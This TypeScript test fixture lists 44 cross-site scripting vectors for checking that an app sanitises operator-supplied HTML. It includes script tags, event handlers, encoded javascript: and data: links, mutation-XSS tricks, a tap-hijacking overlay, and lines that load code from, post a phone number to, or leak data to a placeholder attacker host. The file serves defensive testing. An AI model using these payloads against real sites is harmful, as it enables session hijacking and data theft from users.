// Hostile rich text for the fields the operator fills with HTML (convention notes, charging
// rules, requirements, ranking rules). Each vector, should it ever run, calls
// `top.__xss(<its id>)` or reaches for the attacker's host, so a test can tell which one got
// through. Served by the simulated server with `POST /__sim/config {html}`.

/** The attacker's host; nothing the app does should ever ask it for anything. */
export const XSS_HOST = 'evil.invalid';

/** The global function a vector calls when it runs. */
export const XSS_MARKER = '__xss';

export interface XssPayload {
  id: number;
  name: string;
  html: string;
}

const run = (id: number) => `top.${XSS_MARKER}(${id})`;
const evil = (path: string) => `//${XSS_HOST}/${path}`;
const encodeDecimal = (text: string) =>
  Array.from(text, (c) => `&#${c.charCodeAt(0).toString().padStart(7, '0')};`).join('');
const encodeHex = (text: string) =>
  Array.from(text, (c) => `&#x${c.charCodeAt(0).toString(16)};`).join('');
// the vectors are ASCII
const base64 = (text: string) => btoa(text);

/**
 * The vectors. Those that need a tap carry a visible "点我<id>" text. The last ones leave
 * markup open and swallow whatever follows them, so they stay at the end.
 */
export const XSS_PAYLOADS: readonly XssPayload[] = [
  { id: 1, name: 'script element', html: `<script>${run(1)}</script>` },
  {
    id: 2,
    name: 'script from the attacker',
    html: `<SCRIPT SRC="${evil('x.js')}"></SCRIPT>`,
  },
  { id: 3, name: 'img onerror', html: `<img src="x" onerror="${run(3)}">` },
  { id: 4, name: 'mixed-case handler', html: `<IMG SRC=x OnErRoR=${run(4)}>` },
  {
    id: 5,
    name: 'entity-encoded handler body',
    html: `<img src=x onerror="${encodeHex(run(5))}">`,
  },
  { id: 6, name: 'svg onload', html: `<svg onload="${run(6)}"></svg>` },
  { id: 7, name: 'script inside svg', html: `<svg><script>${run(7)}</script></svg>` },
  {
    id: 8,
    name: 'svg animation begin',
    html: `<svg><animate onbegin="${run(8)}" attributeName="x" dur="1s"></animate></svg>`,
  },
  { id: 9, name: 'javascript: link', html: `<a href="javascript:${run(9)}">点我9</a>` },
  {
    id: 10,
    name: 'mixed-case javascript: link opening a new window',
    html: `<a href="JaVaScRiPt:${run(10)}" target="_blank">点我10</a>`,
  },
  {
    id: 11,
    name: 'decimal-encoded javascript: link',
    html: `<a href="${encodeDecimal(`javascript:${run(11)}`)}">点我11</a>`,
  },
  {
    id: 12,
    name: 'javascript: link split by a tab and a named colon',
    html: `<a href=" java&#x09;script&colon;${run(12)}" target="_top">点我12</a>`,
  },
  {
    id: 13,
    name: 'javascript: link with a leading control character',
    html: `<a href="&#x01;javascript:${run(13)}">点我13</a>`,
  },
  {
    id: 14,
    name: 'data: link to a page',
    html: `<a href="data:text/html;base64,${base64(`<script>${run(14)}</script>`)}">点我14</a>`,
  },
  { id: 15, name: 'vbscript: link', html: `<a href="vbscript:msgbox(15)">点我15</a>` },
  {
    id: 16,
    name: 'javascript: image map area',
    html: `<img src="x" usemap="#m16" width="40" height="40" alt="点我16"><map name="m16"><area shape="default" href="javascript:${run(16)}"></map>`,
  },
  {
    id: 17,
    name: 'handler on an allowed tag, run by a tap',
    html: `<b onclick="${run(17)}">点我17</b>`,
  },
  {
    id: 18,
    name: 'details ontoggle',
    html: `<details open ontoggle="${run(18)}"><summary>18</summary>x</details>`,
  },
  {
    id: 19,
    name: 'media error handlers',
    html: `<video src="x" onerror="${run(19)}"><source src="y" onerror="${run(19)}"></video><audio src="x" onerror="${run(19)}"></audio>`,
  },
  {
    id: 20,
    name: 'focus handler with autofocus',
    html: `<div tabindex="0" autofocus onfocus="${run(20)}">20</div>`,
  },
  {
    id: 21,
    name: 'javascript: frame',
    html: `<iframe src="javascript:${run(21)}"></iframe>`,
  },
  {
    id: 22,
    name: 'srcdoc frame',
    html: `<iframe srcdoc="&lt;script&gt;${run(22)}&lt;/script&gt;"></iframe>`,
  },
  { id: 23, name: 'frame of the attacker', html: `<iframe src="${evil('frame.html')}"></iframe>` },
  {
    id: 24,
    name: 'object and embed',
    html: `<object data="javascript:${run(24)}"></object><object data="${evil('x.swf')}"></object><embed src="javascript:${run(24)}"><embed src="${evil('x.svg')}">`,
  },
  {
    id: 25,
    name: 'data: object with a script',
    html: `<object data="data:text/html;base64,${base64(`<script>${run(25)}</script>`)}"></object>`,
  },
  {
    id: 26,
    name: 'form to javascript:',
    html: `<form action="javascript:${run(26)}"><button>点我26</button></form>`,
  },
  {
    id: 27,
    name: 'form to the attacker',
    html: `<form action="${evil('steal')}" method="post"><input name="phone" value="13800000000"><input type="submit" value="点我27"></form>`,
  },
  {
    id: 28,
    name: 'button formaction',
    html: `<button formaction="javascript:${run(28)}">点我28</button>`,
  },
  {
    id: 29,
    name: 'meta refresh to javascript:',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${run(29)}">`,
  },
  {
    id: 30,
    name: 'meta refresh to the attacker',
    html: `<meta http-equiv="refresh" content="0;url=${evil('')}">`,
  },
  {
    id: 31,
    name: 'style url(javascript:)',
    html: `<p style="background:url('javascript:${run(31)}')">31</p>`,
  },
  {
    id: 44,
    name: 'a fixed layer over the app bar',
    // would lie over the app's own bar and its back button and take their taps
    html: `<div style="position:fixed;top:0;left:0;width:100vw;height:56px;z-index:2147483647;background:#fff">伪装层44</div>`,
  },
  {
    id: 32,
    name: 'style sheet and import from the attacker',
    html: `<style>@import '${evil('a.css')}';</style><link rel="stylesheet" href="${evil('b.css')}">`,
  },
  {
    id: 33,
    name: 'base address',
    html: `<base href="${evil('')}"><img src="relative-33.png" alt="33">`,
  },
  {
    id: 34,
    name: 'svg link',
    html: `<svg width="40" height="20"><a xlink:href="javascript:${run(34)}"><text x="0" y="15">点我34</text></a></svg>`,
  },
  {
    id: 35,
    name: 'mutation through noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${run(35)}>"></noscript>`,
  },
  {
    id: 36,
    name: 'mutation through svg and style',
    html: `<svg></p><style><a id="</style><img src=x onerror=${run(36)}>"></a></style></svg>`,
  },
  {
    id: 37,
    name: 'mutation through math',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${run(37)}>`,
  },
  {
    id: 38,
    name: 'comment breakout',
    html: `<!--<img src="--><img src=x onerror=${run(38)}//">`,
  },
  {
    id: 39,
    name: 'template content',
    html: `<template><img src=x onerror=${run(39)}></template>`,
  },
  {
    id: 40,
    name: 'alert in a handler (a dialog)',
    html: `<img src="x" onerror="alert(40)">`,
  },
  {
    id: 41,
    name: 'input image with a handler',
    html: `<input type="image" src="x" onerror="${run(41)}">`,
  },
  {
    id: 42,
    name: 'link ping to the attacker',
    html: `<a href="javascript:${run(42)}" ping="${evil('ping')}">点我42</a>`,
  },
  {
    id: 43,
    name: 'dangling image address',
    html: `<img src="${evil('log?')}`,
  },
];

/** Shown before the vectors, so a test can see the field rendered at all. */
export const XSS_LEAD = '以下内容来自运营方后台';

/** Every vector in one field, each in its own block, the dangling ones last. */
export function xssDocument(payloads: readonly XssPayload[] = XSS_PAYLOADS): string {
  return [`<p>${XSS_LEAD}</p>`, ...payloads.map((p) => `<div>${p.html}</div>`)].join('\n');
}
